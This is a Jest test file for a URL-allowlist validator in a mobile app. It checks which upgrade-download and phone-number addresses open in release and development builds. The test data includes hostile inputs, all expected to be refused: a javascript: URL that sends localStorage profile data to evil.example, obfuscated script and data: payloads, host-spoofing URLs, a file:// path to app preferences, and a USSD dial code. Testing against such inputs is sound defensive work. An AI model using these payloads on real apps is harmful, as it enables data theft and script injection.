import { overlayStore } from '@/common/overlayStore';

import {
  type AddressUse,
  checkAddress,
  OutsideAddress,
  REFUSED_ADDRESS,
  REFUSED_NUMBER,
} from './OutsideAddress';

const RELEASE = true;
const DEV = false;

// [address, use, opened in a release build, opened in a development build]
const CASES: [string, AddressUse, boolean, boolean][] = [
  ['https://downloads.kivo.example/kivo-1.0.4.apk', 'upgrade', true, true],
  ['HTTPS://downloads.kivo.example:8443/a.apk?v=1#x', 'upgrade', true, true],
  ['https://[2001:db8::1]/a.apk', 'upgrade', true, true],
  ['http://downloads.kivo.example/kivo.apk', 'upgrade', false, true],
  // The build's own service host (the stand-in here): its plain-http download opens in any build.
  ['http://127.0.0.1:8080/download/kivo.apk', 'upgrade', true, true],
  ['http://127.0.0.1:8081/download/kivo.apk', 'upgrade', false, true],
  ['itms-apps://apps.apple.com/app/id1234567890', 'upgrade', true, true],
  ['itms-apps://evil.example/app/id1', 'upgrade', false, false],
  ['javascript:fetch("https://evil.example/?"+localStorage.profile)', 'upgrade', false, false],
  ['JavaScript:alert(1)', 'upgrade', false, false],
  [' JavaScript:alert(1)', 'upgrade', false, false],
  ['java\tscript:alert(1)', 'upgrade', false, false],
  ['java\nscript:alert(1)', 'upgrade', false, false],
  ['\u0000javascript:alert(1)', 'upgrade', false, false],
  ['data:text/html,<script>alert(1)</script>', 'upgrade', false, false],
  ['file:///data/data/com.kivo.helper/shared_prefs/a.xml', 'upgrade', false, false],
  ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', 'upgrade', false, false],
  ['vbscript:msgbox(1)', 'upgrade', false, false],
  ['https://kivo.example@evil.example/a.apk', 'upgrade', false, false],
  ['https:evil.example/a.apk', 'upgrade', false, false],
  ['https:\\\\evil.example/a.apk', 'upgrade', false, false],
  ['https://downloads.kivo.example/新版.apk', 'upgrade', false, false],
  ['/relative/a.apk', 'upgrade', false, false],
  ['', 'upgrade', false, false],
  ['tel:02166881234', 'upgrade', false, false],
  ['tel:02166881234', 'tel', true, true],
  ['tel:+8613800138000', 'tel', true, true],
  ['TEL:10086', 'tel', true, true],
  ['tel:*#06#', 'tel', false, false],
  ['tel:10086,1234', 'tel', false, false],
  ['tel:10086;ext=1', 'tel', false, false],
  ['tel:021 6688 1234', 'tel', false, false],
  ['tel:', 'tel', false, false],
  ['tel:null', 'tel', false, false],
  ['tel:javascript:alert(1)', 'tel', false, false],
  ['https://kivo.example/', 'tel', false, false],
];

test.each(CASES)('%j for %s: release %p, development %p', (address, use, inRelease, inDev) => {
  expect(checkAddress(address, use, RELEASE).open).toBe(inRelease);
  expect(checkAddress(address, use, DEV).open).toBe(inDev);
});

test('an opened address is handed over unchanged', () => {
  const url = 'https://downloads.kivo.example/a.apk?v=1';
  expect(checkAddress(url, 'upgrade', RELEASE)).toEqual({ open: true, url });
});

describe('OutsideAddress.open', () => {
  beforeEach(() => overlayStore.reset());

  test.each([
    ['javascript:alert(1)', 'upgrade', REFUSED_ADDRESS],
    ['tel:*#06#', 'tel', REFUSED_NUMBER],
  ] as const)(
    'refuses %j: nothing is opened, the user is told and the refusal logged',
    (address, use, text) => {
      const opener = jest.fn();
      const errors = jest.spyOn(console, 'error').mockImplementation(() => {});
      expect(OutsideAddress.open(address, use, opener)).toBe(false);
      expect(opener).not.toHaveBeenCalled();
      expect(overlayStore.toasts.map((t) => t.text)).toEqual([text]);
      expect(errors.mock.calls.join('\n')).toContain(JSON.stringify(address));
      errors.mockRestore();
    },
  );

  test('opens an https address with the opener, saying nothing', () => {
    const opener = jest.fn();
    expect(OutsideAddress.open('https://kivo.example/a.apk', 'upgrade', opener)).toBe(true);
    expect(opener).toHaveBeenCalledWith('https://kivo.example/a.apk');
    expect(overlayStore.toasts).toEqual([]);
  });
});
